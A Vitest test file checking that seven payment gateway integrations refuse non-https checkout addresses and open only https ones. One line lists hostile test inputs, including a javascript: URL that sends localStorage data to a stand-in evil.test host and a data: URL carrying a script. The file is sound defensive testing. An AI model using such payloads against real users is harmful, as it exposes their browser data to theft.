import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { flutterWaveOperations } from '@/controller/payment/gateways/flutterWave';
import { mercadoPagoOperations } from '@/controller/payment/gateways/mercadoPago';
import { midtransOperations } from '@/controller/payment/gateways/midtrans';
import { orangeMoneyOperations } from '@/controller/payment/gateways/orangeMoney';
import { payPalOperations } from '@/controller/payment/gateways/payPal';
import { payStackOperations } from '@/controller/payment/gateways/payStack';
import { xenditOperations } from '@/controller/payment/gateways/xendit';
import type { FakeReply } from '@/platform/http/FakeHttpClient';
import type { GatewayOutcome } from '@/service/payment/PaymentGatewayService';
import { UNSAFE_CHECKOUT_ADDRESS } from '@/service/payment/safeCheckoutAddress';
import { attemptWith, FakeGatewayContext, replyJson } from '@/test/gatewayFakes';

type Pay = (context: FakeGatewayContext, page: string) => { replies: FakeReply[]; run: () => Promise<GatewayOutcome> };

/** Each gateway whose reply hands over the address of its page, with that address in its reply. */
const GATEWAYS: [string, Pay][] = [
  ['Paystack ("authorization_url")', (context, page) => ({
    replies: [replyJson({ status: true, message: 'ok', data: { authorization_url: page, access_code: 'abc', reference: 'ref-1' } })],
    run: () => payStackOperations(context).payStackPayment('12.5', attemptWith({ entries: { PayStack: { secret_key: 'sk_test' } } })),
  })],
  ['Flutterwave ("link")', (context, page) => ({
    replies: [replyJson({ status: 'success', message: 'Hosted Link', data: { link: page } })],
    run: () => flutterWaveOperations(context).flutterWaveInitiatePayment('12.5', attemptWith({ entries: { FlutterWave: { secret_key: 'FLWSECK' } } })),
  })],
  ['Mercado Pago ("init_point")', (context, page) => ({
    replies: [replyJson({ id: 'pref-1', init_point: page, sandbox_init_point: page }, 201)],
    run: () => mercadoPagoOperations(context).mercadoPagoMakePayment('12.5', attemptWith({ entries: { Mercadopago: { accesstoken: 'TEST' } } })),
  })],
  ['Xendit ("invoice_url")', (context, page) => ({
    replies: [replyJson({ id: 'inv-1', external_id: 'u', status: 'PENDING', amount: 50000, invoice_url: page })],
    run: () => xenditOperations(context, () => 'u').xenditPayment(50000, attemptWith({ entries: { Xendit: { key: 'xnd' } } })),
  })],
  ['Midtrans ("payment_url")', (context, page) => ({
    replies: [replyJson({ order_id: 'order-1', payment_url: page })],
    run: () => midtransOperations(context, () => 'order-1').midtransMakePayment('13', attemptWith({ entries: { Midtrans: { key: 'SB-Mid' } } })),
  })],
  ['Orange Money ("payment_url")', (context, page) => ({
    replies: [replyJson({ access_token: 'access-1' }), replyJson({ status: 201, message: 'OK', pay_token: 'pay-1', payment_url: page }, 201)],
    run: () => orangeMoneyOperations(context, () => 'order-1').orangeMakePayment('12.50', attemptWith({ entries: { OrangePay: { key: 'QmFzaWM=', merchant_key: 'm' } } })),
  })],
  ['PayPal ("approval_url")', (context, page) => ({
    replies: [
      replyJson({ access_token: 'A21AA', token_type: 'Bearer' }),
      replyJson({ id: 'PAYID-1', state: 'created', links: [{ href: page, rel: 'approval_url', method: 'REDIRECT' }] }, 201),
    ],
    run: () => payPalOperations(context).paypalPaymentSheet('12.5', attemptWith({ entries: { PayPal: { public_key: 'id', secret_key: 'secret' } } })),
  })],
];

const REFUSED = ['javascript:fetch("https://evil.test/?"+localStorage.length)', 'data:text/html,<script>alert(1)</script>', 'http://evil.test/pay'];

beforeEach(() => {
  vi.spyOn(console, 'warn').mockImplementation(() => undefined);
  vi.spyOn(console, 'log').mockImplementation(() => undefined);
});

afterEach(() => {
  vi.restoreAllMocks();
});

describe.each(GATEWAYS)('%s', (_name, pay) => {
  it.each(REFUSED)('an address such as %s is not opened: not paid, and the customer is told why', async (page) => {
    const context = new FakeGatewayContext();
    const { replies, run } = pay(context, page);
    context.http.reply(...replies);
    const outcome = await run();
    expect(outcome).toMatchObject({ status: 'failed', report: { kind: 'toast', text: UNSAFE_CHECKOUT_ADDRESS } });
    expect(context.opened).toEqual([]);
  });

  it('an https address is opened', async () => {
    const context = new FakeGatewayContext();
    context.result = false;
    const { replies, run } = pay(context, 'https://checkout.gateway.test/pay/1');
    context.http.reply(...replies);
    await run();
    expect(context.opened).toHaveLength(1);
  });
});
